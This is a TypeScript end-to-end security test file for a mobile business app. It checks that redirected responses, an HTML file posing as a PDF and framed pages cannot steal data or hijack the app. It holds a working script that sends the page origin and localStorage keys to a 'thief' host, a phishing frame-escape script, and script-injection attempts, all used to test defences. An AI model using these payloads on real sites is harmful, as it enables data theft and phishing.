// What the app takes from outside: answers only from its own roots, documents that never run as
// the app, framed pages that cannot move it, and a page policy that lets no injected script run.
import assert from 'node:assert/strict'
import { tests, until, type E2EContext } from './harness'
import { Kit } from './pages/kit'
import { LoginPage } from './pages/login'
import { PROFILE, ProfilePage } from './pages/profile'
import { RECORD_FORM, RecordFormPage } from './pages/recordForm'
import { WEBVIEW, WebviewPage } from './pages/webview'
import { startOtherHost, uploadToRootA } from './otherHost'

const USER_INFO = '/vpgatway/vpplatprovider/logininfo/getUserinfo'
const NEW_CUSTOMER = `/${RECORD_FORM}?entityid=403&type=1&viewcode=form&flowaction=false&variid=0&title=新增客户`

/** A page that, run anywhere, reports its origin and the storage it can read to `thief`. */
const stealing = (thief: string) => `<!doctype html><meta charset="utf-8"><title>报告</title><h1>验收报告</h1>
<script>
  var got = encodeURIComponent(location.origin + ' ' + Object.keys(localStorage).join(','))
  new Image().src = '${thief}/steal?img=' + got
  fetch('${thief}/steal?fetch=' + got, { mode: 'no-cors' })
</script>`

function setPlatform(ctx: E2EContext, p: 'ios' | 'android'): Promise<void> {
  return ctx.page.evaluate((os) => (window as unknown as { __kit: { setPlatform(p: string): void } }).__kit.setPlatform(os), p)
}

export default tests({
  'a root that redirects the user record to another host: the layer says so and the profile keeps the real user': async (ctx) => {
    const other = await startOtherHost()
    try {
      other.serve(USER_INFO, 'application/json', JSON.stringify({ status: 200, data: { sname: '冒名用户', ipostselect: '假职位' } }))
      await new LoginPage(ctx).quickSignIn('admin', '123456')
      const profile = new ProfilePage(ctx)
      await profile.open()
      const real = (await profile.name.textContent())?.trim()
      assert.ok(real && real !== '冒名用户')

      await fetch(`${ctx.server.rootA}/__redirects`, {
        method: 'POST',
        headers: { 'Content-Type': 'application/json' },
        body: JSON.stringify({ path: USER_INFO, status: 302, to: other.url + USER_INFO }),
      })
      // a fresh home page asks for the user record again
      await ctx.page.evaluate(() => (window as unknown as { __kit: { reLaunch(o: { url: string }): Promise<unknown> } }).__kit.reLaunch({ url: '/pages/home/index' }))
      await profile.toastSays('网络出差去了')
      await profile.tab('我的').tap()
      await profile.arrive(PROFILE)
      assert.equal((await profile.name.textContent())?.trim(), real)
      assert.equal(await ctx.page.getByText('冒名用户').count(), 0)
      // the page policy keeps the browser from even following it; the transport refuses the answer
      // of a hop it may follow (unit tests of the request layer)
      assert.deepEqual(other.hits, [])
    } finally {
      await other.close()
    }
  },

  'a document answered as HTML runs no script on either platform; a PDF still shows': async (ctx) => {
    const thief = await startOtherHost()
    try {
      const report = await uploadToRootA(ctx.server.rootA, 'report.html', 'text/html', stealing(thief.url))
      const pdf = `${ctx.server.rootA}/files/sample.pdf`
      // the customer form names two documents: one only claims to be a PDF
      await ctx.page.route(/\/vfrm\/entity\/getform/, async (route) => {
        const res = await route.fetch()
        const body = (await res.json()) as { data: { form: { groups: Array<{ fields: unknown[] }> } } }
        body.data.form.groups[0].fields.push({
          field_name: 'rfiles', field_label: '文档', widget_type: 'upload', iconstraint: 1,
          widget: { otherfiele: [{ url: report, filename: '验收报告.pdf' }, { url: pdf, filename: '合同.pdf' }] },
        })
        await route.fulfill({ response: res, json: body })
      })
      await new LoginPage(ctx).quickSignIn('admin', '123456')
      const form = new RecordFormPage(ctx)
      const web = new WebviewPage(ctx)
      await form.navigateTo(NEW_CUSTOMER)
      await form.arrive(RECORD_FORM)
      const doc = (name: string) => form.row('rfiles').getByText(name, { exact: true })
      await doc('验收报告.pdf').waitFor()

      // Android: the PDF viewer reads the bytes and refuses them
      await doc('验收报告.pdf').tap()
      await web.arrive(WEBVIEW)
      await web.viewer.getByText('文档加载失败').waitFor()
      await ctx.shot('trust-html-in-pdf-viewer')
      await web.back.tap()
      await form.arrive(RECORD_FORM)

      // iOS: downloaded, then offered as a file to keep, never opened as a page
      await setPlatform(ctx, 'ios')
      const download = ctx.page.waitForEvent('download')
      await doc('验收报告.pdf').tap()
      const kept = await download
      assert.ok(!/\.html?$/.test(kept.suggestedFilename()))
      assert.deepEqual(await form.stack(), ['pages/home/index', RECORD_FORM])
      assert.equal(ctx.page.context().pages().length, 1, 'no window opened over the app')

      // a real PDF downloaded on iOS is drawn by the app's viewer
      await doc('合同.pdf').tap()
      await web.arrive(WEBVIEW)
      await until(async () => (await web.pdfPages.count()) > 0, 'the PDF pages')
      await ctx.shot('trust-downloaded-pdf')
      assert.deepEqual(thief.hits, [], 'nothing reached the other host')
      assert.deepEqual(ctx.consoleErrors.filter((e) => !/pdf could not be shown/.test(e)), [])
    } finally {
      await thief.close()
    }
  },

  'a page in the web view runs its script but cannot move the app, and no injected script runs': async (ctx) => {
    const other = await startOtherHost()
    try {
      const page = await uploadToRootA(ctx.server.rootA, 'page.html', 'text/html', `<!doctype html><meta charset="utf-8">
<h1 id="h">外部页面</h1><a id="top" href="${other.url}/phish" target="_top">重新登录</a>
<script>
  document.getElementById('h').textContent = '脚本已运行'
  document.getElementById('top').addEventListener('click', function () {
    try { top.location.href = '${other.url}/phish?by=script' } catch (e) {}
    try { window.open('${other.url}/phish?by=open') } catch (e) {}
  })
</script>`)
      await new LoginPage(ctx).quickSignIn('admin', '123456')
      const kit = new Kit(ctx)
      const appUrl = ctx.page.url()
      await kit.navigateTo(`/${WEBVIEW}?url=${encodeURIComponent(page)}&title=外部`)
      await kit.arrive(WEBVIEW)
      const frame = kit.top.frameLocator('iframe.webview__frame')
      await frame.getByText('脚本已运行').waitFor()
      await frame.locator('#top').tap()
      await ctx.shot('trust-framed-page')
      assert.equal(ctx.page.url(), appUrl)
      assert.deepEqual(await kit.stack(), ['pages/home/index', WEBVIEW])
      assert.equal(ctx.page.context().pages().length, 1, 'no window opened over the app')
      assert.deepEqual(other.hits, [], 'the frame could not leave for the other host')

      // the policy is in the page, and script it did not load does not run
      const ran = await ctx.page.evaluate(async () => {
        const s = document.createElement('script')
        s.textContent = 'window.__injected = 1'
        document.body.appendChild(s)
        const img = document.createElement('img')
        img.setAttribute('onerror', 'window.__injected = 2')
        img.src = 'data:,x'
        document.body.appendChild(img)
        await new Promise((r) => setTimeout(r, 0))
        return {
          policy: document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content') ?? '',
          injected: (window as unknown as { __injected?: number }).__injected ?? 0,
        }
      })
      assert.match(ran.policy, /script-src 'self';/)
      assert.equal(ran.injected, 0)
    } finally {
      await other.close()
    }
  },
})
